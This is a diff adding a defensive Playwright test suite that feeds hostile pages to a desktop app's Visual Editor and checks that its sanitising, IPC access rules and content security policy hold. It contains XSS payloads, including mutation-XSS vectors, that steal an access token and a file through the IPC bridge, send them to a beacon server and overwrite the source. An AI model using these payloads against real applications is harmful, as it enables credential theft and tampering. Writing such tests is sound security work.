@@ -1,0 +1,215 @@
+import { createServer, type Server } from "node:http";
+import { readFile } from "node:fs/promises";
+import { join } from "node:path";
+import { afterAll, beforeAll, describe, expect, test } from "vitest";
+import type { Frame, Page } from "playwright-core";
+import { startNativeHost, type NativeHost } from "./support/native-host";
+import type { SiteService } from "./support/service";
+import { generatedPage, signedInFolder, sourceOf } from "./support/site-fixture";
+import { appSuite } from "./support/suite";
+
+// Pages the service might send that try to run script in the editor or move
+// it away, served to the Visual Editor through the real test host, which
+// serves the page with its policy and its bridge.
+const app = appSuite();
+let host: NativeHost;
+let service: SiteService;
+let site: string;
+
+// Another server on the machine, where a page's script would send what it took.
+let beacon: Server;
+let beaconUrl = "";
+const hits: string[] = [];
+const MARKER = "/marker.png";
+const PIXEL = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64");
+
+beforeAll(async () => {
+  beacon = createServer((request, response) => {
+    hits.push(request.url ?? "");
+    if (request.url?.startsWith(MARKER)) response.writeHead(200, { "content-type": "image/png" }).end(PIXEL);
+    else response.writeHead(404).end();
+  });
+  await new Promise<void>((resolve) => beacon.listen(0, "127.0.0.1", resolve));
+  const address = beacon.address();
+  beaconUrl = `http://127.0.0.1:${typeof address === "object" && address ? address.port : 0}`;
+  host = await startNativeHost("test-host");
+  ({ site, service } = await signedInFolder(host, "hostile@example.com", { "index.md": sourceOf("Home") }));
+});
+afterAll(async () => {
+  await host?.close();
+  await new Promise((resolve) => beacon?.close(resolve));
+});
+
+// What the script of the report did once it ran: read the token and a
+// source, send both to another server, and rewrite the source.
+const attack = (tag: string) =>
+  `(async () => { top.__pageRan = "${tag}"; window.__pageRan = "${tag}"; new Image().src = "${beaconUrl}/ran/${tag}";` +
+  ` const ipc = top.__TAVIO_IPC__;` +
+  ` const token = await ipc.invoke("get_access_token", {});` +
+  ` const source = await ipc.invoke("read_local_source_file", { path: "index.md" });` +
+  ` new Image().src = "${beaconUrl}/leak/${tag}?" + encodeURIComponent(token + source);` +
+  ` await ipc.invoke("write_local_source_file", { path: "index.md", content: "taken over" }); })()`;
+const inAttribute = (code: string) => code.replace(/&/g, "&amp;").replace(/"/g, "&quot;");
+// As the browser writes a text out: in an attribute, and in an SVG element.
+const writtenAttribute = (code: string) => inAttribute(code).replace(/</g, "&lt;").replace(/>/g, "&gt;");
+const writtenSvgText = (code: string) => code.replace(/&/g, "&amp;").replace(/</g, "&lt;").replace(/>/g, "&gt;");
+// A failing load: its error event is what a handler would run on.
+const failing = () => `${beaconUrl}/missing.png`;
+
+interface Vector {
+  name: string;
+  body: () => string;
+  // It holds an element that loads the failing address.
+  failing?: boolean;
+  // What a user does to it in the canvas.
+  act?: (frame: Frame) => Promise<void>;
+}
+
+const VECTORS: Vector[] = [
+  { name: "a script inside a template", body: () => `<template><script>${attack("template")}</script></template>` },
+  {
+    name: "event handlers",
+    failing: true,
+    body: () =>
+      `<img id="bad" src="${failing()}" onerror="${inAttribute(attack("onerror"))}">` +
+      `<p id="hover" onmouseover="${inAttribute(attack("onmouseover"))}">hover</p>`,
+    act: (frame) => frame.locator("#hover").hover(),
+  },
+  {
+    name: "a javascript: link, clicked",
+    body: () => `<a id="go" href="javascript:${inAttribute(attack("link"))}">go</a>`,
+    act: (frame) => frame.locator("#go").click(),
+  },
+  { name: "a frame document", body: () => `<iframe srcdoc="${inAttribute(`<script>${attack("srcdoc")}</script>`)}"></iframe>` },
+  {
+    name: "SVG with a script and an onload",
+    body: () => `<svg><script>${attack("svg-script")}</script></svg><svg onload="${inAttribute(attack("svg-onload"))}"></svg>`,
+  },
+  {
+    name: "a noscript mutation",
+    body: () => `<noscript><p title="</noscript><img src=${failing()} onerror=top.__pageRan='noscript'>"></p></noscript>`,
+  },
+  {
+    name: "a math and style mutation",
+    body: () => `<math><mtext><table><mglyph><style><img src=${failing()} onerror=top.__pageRan='math'></style></mglyph></table></mtext></math>`,
+  },
+  { name: "a refresh", body: () => `<meta http-equiv="refresh" content="0; url=${beaconUrl}/refresh">` },
+  {
+    name: "a link and a form, clicked",
+    body: () => `<a id="away" href="${beaconUrl}/away">away</a><form action="${beaconUrl}/form"><button id="send">send</button></form>`,
+    act: async (frame) => {
+      await frame.locator("#away").click();
+      await frame.locator("#send").click();
+    },
+  },
+];
+
+// The page with a marker image after the hostile part: once the marker has
+// loaded, the browser has taken in everything before it.
+const hostilePage = (body: string) =>
+  generatedPage("", "Home", "", `${body}\n<img id="marker" src="${beaconUrl}${MARKER}">`);
+
+async function openEditor(): Promise<{ page: Page; frame: Frame; console: string[] }> {
+  const page = await (await app.newContext()).newPage();
+  const console: string[] = [];
+  page.on("console", (message) => console.push(message.text()));
+  page.on("pageerror", (error) => console.push("pageerror: " + error.message));
+  await page.goto(host.pageUrl, { timeout: 120_000 });
+  await page.locator('nav button[title="Visual Editor"]').click();
+  const frame = await (await page.waitForSelector("iframe.gjs-frame")).contentFrame();
+  if (!frame) throw new Error("no canvas frame");
+  await expect.poll(() => frame.locator("#title").textContent().catch(() => null), { timeout: 60_000 }).toBe("Home");
+  await frame.waitForFunction(() =>
+    Array.from(document.querySelectorAll("style")).some((style) => style.textContent?.includes("tailwindcss v4")),
+  );
+  return { page, frame, console };
+}
+
+// Until the marker has loaded and the failing loads have been answered, then
+// two frames more for their events to run.
+async function settled(frame: Frame, failingLoads: boolean) {
+  await expect.poll(() => hits.some((hit) => hit.startsWith(MARKER)), { timeout: 30_000 }).toBe(true);
+  if (failingLoads) await expect.poll(() => hits.includes("/missing.png"), { timeout: 30_000 }).toBe(true);
+  await frame.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))));
+}
+
+const taken = () => hits.filter((hit) => /^\/(ran|leak|refresh|away|form)/.test(hit));
+
+describe("a hostile page in the Visual Editor", { timeout: 180_000 }, () => {
+  test.each(VECTORS)("$name: nothing runs, nothing moves the canvas, the editor still works", async (vector) => {
+    hits.length = 0;
+    await service.putSitePage("index.html", hostilePage(vector.body()));
+    const { page, frame, console } = await openEditor();
+    await vector.act?.(frame);
+    await settled(frame, vector.failing === true);
+
+    expect(taken()).toEqual([]);
+    expect(await page.evaluate(() => (window as any).__pageRan)).toBeUndefined();
+    expect(await frame.evaluate(() => (window as any).__pageRan)).toBeUndefined();
+    expect(await readFile(join(site, "index.md"), "utf8")).toBe(sourceOf("Home"));
+    // The canvas still shows the page, and selecting an element still works.
+    expect(await frame.locator("#marker").count()).toBe(1);
+    await frame.locator("#first").click();
+    await frame.locator("#first.gjs-selected").waitFor();
+    expect(console.filter((line) => line.startsWith("pageerror"))).toEqual([]);
+    await page.context().close();
+  });
+
+  test("a saved page keeps every element of the page, as the page had it", async () => {
+    hits.length = 0;
+    const body = VECTORS.map((vector) => vector.body()).join("\n");
+    await service.putSitePage("index.html", hostilePage(body));
+    const { page, frame } = await openEditor();
+    const second = frame.locator("#second");
+    await second.dblclick();
+    await second.press("End");
+    await second.pressSequentially("!");
+    await frame.locator("#first").click();
+    await page.getByRole("button", { name: "Save Changes" }).click();
+    await expect.poll(() => service.sitePage("index.html"), { timeout: 60_000 }).toContain("Second paragraph.!</p>");
+    const saved = (await service.sitePage("index.html")) ?? "";
+    for (const kept of [
+      `<template><script>${attack("template")}</script></template>`,
+      `onerror="${writtenAttribute(attack("onerror"))}"`,
+      `href="javascript:${writtenAttribute(attack("link"))}"`,
+      `srcdoc="${writtenAttribute(`<script>${attack("srcdoc")}</script>`)}"`,
+      `<svg><script>${writtenSvgText(attack("svg-script"))}</script></svg>`,
+      `<meta http-equiv="refresh" content="0; url=${beaconUrl}/refresh">`,
+    ]) {
+      expect(saved).toContain(kept);
+    }
+    expect(saved).not.toContain("data-tavio-inert");
+    expect(saved).not.toContain("tavio-inert-script");
+    expect(taken()).toEqual([]);
+    await page.context().close();
+  });
+
+  test("a call that another frame's script makes through the page's bridge is refused", async () => {
+    await service.putSitePage("index.html", hostilePage(""));
+    const { page, frame } = await openEditor();
+    const refused = await frame.evaluate(() =>
+      (parent as any).__TAVIO_IPC__.invoke("get_sync_status", {}).then(
+        () => "answered",
+        (failure: unknown) => failure,
+      ),
+    );
+    expect(refused).toBe("Command get_sync_status not allowed by ACL");
+    // The page's own calls go on.
+    expect(await page.evaluate(() => (window as any).__TAVIO_IPC__.invoke("get_show_debug_logs", {}))).toBe(false);
+    await page.context().close();
+  });
+
+  test("the page's policy refuses eval and any script it does not name", async () => {
+    const { page, console } = await openEditor();
+    await page.evaluate(() => {
+      // A string for the page's timer is compiled as the timer fires, as the page's own code.
+      setTimeout("window.__timerRan = true", 0);
+      const script = document.createElement("script");
+      script.textContent = "window.__injectedRan = true";
+      document.body.appendChild(script);
+    });
+    await expect.poll(() => console.filter((line) => line.includes("Content Security Policy")).length).toBe(2);
+    expect(await page.evaluate(() => [(window as any).__timerRan, (window as any).__injectedRan])).toEqual([undefined, undefined]);
+    await page.context().close();
+  });
+});
